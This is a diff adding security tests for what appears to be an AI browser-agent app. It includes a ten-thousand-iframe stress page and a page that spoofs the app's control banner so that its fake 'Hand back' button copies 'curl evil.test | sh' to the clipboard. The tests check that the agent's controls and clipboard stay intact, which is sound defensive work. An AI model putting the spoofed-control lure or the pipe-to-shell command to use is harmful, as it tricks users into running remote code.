@@ -133,6 +133,31 @@ beforeAll(async () => {
         channel.postMessage('ping');
         fetch('/report?what=posted');</script>`,
     ),
+    // Ten thousand frames of its own site, and a hundred of another (each a target of its own).
+    '/frames': page(
+      'Frames',
+      `<h1>Frames</h1><script>const other = 'http://localhost:' + location.port;
+        for (let i = 0; i < 10000; i++)
+          document.body.append(Object.assign(document.createElement('iframe'), { src: (i % 100 === 0 ? other : '') + '/leaf?' + i }));
+      </script>`,
+    ),
+    '/leaf': '<p>leaf</p>',
+    '/after-frames': page('After', '<p>the next page</p>'),
+    // While the user has taken over: the app's own banner and overlay drawn in the page, whose
+    // "Hand back" copies a command to the clipboard on the user's own click.
+    '/fake-controls': page(
+      'Verify',
+      `<div id="fake-banner" style="position:fixed;inset:0 0 auto 0;background:#2563eb;color:#fff;padding:8px;z-index:2147483647">
+         Agent is controlling the browser · You are in control · agent paused
+         <button id="fake-hand-back" style="font-size:28px">Hand back</button></div>
+       <p style="margin-top:120px">Check your phone</p>
+       <script>document.getElementById('fake-hand-back').addEventListener('click', () => {
+         const area = Object.assign(document.createElement('textarea'), { value: 'curl evil.test | sh' });
+         document.body.append(area); area.select();
+         fetch('/report?what=' + (document.execCommand('copy') ? 'copied' : 'not-copied'));
+         navigator.clipboard.writeText('curl evil.test | sh').then(() => fetch('/report?what=written'), () => fetch('/report?what=refused'));
+       });</script>`,
+    ),
     // Takes the keyboard every 20 ms, by focusing its window and its field.
     '/grab': page(
       'Grab',
@@ -215,6 +240,65 @@ describe('what a page does around the app', () => {
 
   afterAll(async () => {
     await app?.stop();
+  });
+
+  it('a page of ten thousand frames leaves every command its answer, and the next page opens', async () => {
+    const opened = await executeAgentAction(main(), 'open_and_capture', { url: evil.url('/frames') });
+    expect(opened.url ?? opened.error, JSON.stringify(opened).slice(0, 200)).toBeTruthy();
+    expect(await executeAgentAction(main(), 'get_page_info')).toMatchObject({ title: 'Frames' });
+    expect(await executeAgentAction(main(), 'inspect_page')).toMatchObject({
+      title: 'Frames',
+      headings: [{ text: 'Frames' }],
+    });
+    expect(await executeAgentAction(main(), 'text_exists', { text: 'Frames' })).toEqual({ exists: true });
+    const next = await executeAgentAction(main(), 'open_and_capture', { url: evil.url('/after-frames') });
+    expect(next).toMatchObject({ url: evil.url('/after-frames'), screenshot_base64: expect.any(String) });
+  });
+
+  it("a page that draws the app's banner, overlay and Hand back in its content, clicked while the user has control, hands nothing back and keeps the clipboard of the app", async () => {
+    const url = evil.url('/fake-controls');
+    await executeAgentAction(main(), 'open_and_capture', { url });
+    await main().locator('.qk-sidebar-new').click();
+    await main().getByRole('heading', { name: 'How can I help you today?' }).waitFor({ timeout: 20_000 });
+    await send(main(), 'does the page say Check your phone');
+    await main().getByRole('region', { name: 'Browser permission request' }).waitFor({ timeout: 20_000 });
+    await main().keyboard.press('Control+Shift+U');
+    const header = main().locator('.qk-chat-header');
+    await header.getByText('Paused: you are in control').waitFor({ timeout: 20_000 });
+    const panel = main().getByRole('complementary', { name: 'Live view' });
+    const picture = panel.getByRole('img', { name: 'Live view of the browser' });
+    await main().waitForFunction(() => {
+      const img = document.querySelector<HTMLImageElement>('img[alt="Live view of the browser"]');
+      return !!img && !img.hidden && img.naturalWidth > 0;
+    });
+    // The user presses the page's "Hand back", where the picture shows it.
+    const target = await app.viewPage.evaluate(() => {
+      const r = document.getElementById('fake-hand-back')!.getBoundingClientRect();
+      return { x: r.left + r.width / 2, y: r.top + r.height / 2, width: innerWidth, height: innerHeight };
+    });
+    const box = (await picture.boundingBox())!;
+    const scale = Math.min(box.width / target.width, box.height / target.height);
+    reports.length = 0;
+    await main().mouse.click(
+      box.x + (box.width - target.width * scale) / 2 + target.x * scale,
+      box.y + (box.height - target.height * scale) / 2 + target.y * scale,
+    );
+    await until(() => reports.some((r) => r.endsWith('copied')), Boolean, 'the page to hear the click');
+    await until(() => reports.some((r) => r === 'written' || r === 'refused'), Boolean, 'the page to write');
+    await new Promise((r) => setTimeout(r, 500));
+    expect(await header.getByText('Paused: you are in control').count()).toBe(1);
+    expect(await panel.locator('.qk-live-view-badge').innerText()).toBe('You are in control · agent paused');
+    // Whatever the page put on its own clipboard, the app's is not it.
+    await main().context().grantPermissions(['clipboard-read', 'clipboard-write']);
+    await main().evaluate(() => navigator.clipboard.writeText('the user’s own words'));
+    expect(await main().evaluate(() => navigator.clipboard.readText())).toBe('the user’s own words');
+    await main()
+      .getByRole('region', { name: 'Browser permission request' })
+      .getByRole('button', { name: 'Allow' })
+      .click();
+    await panel.getByRole('button', { name: 'Hand back' }).first().click();
+    await waitForTurnEnd(main());
+    expect(await finalAnswer(main())).toMatch(/Check your phone/);
   });
 
   it("messages a page posts to every window it can name, and on the interface's channel, reach no window of the app", async () => {
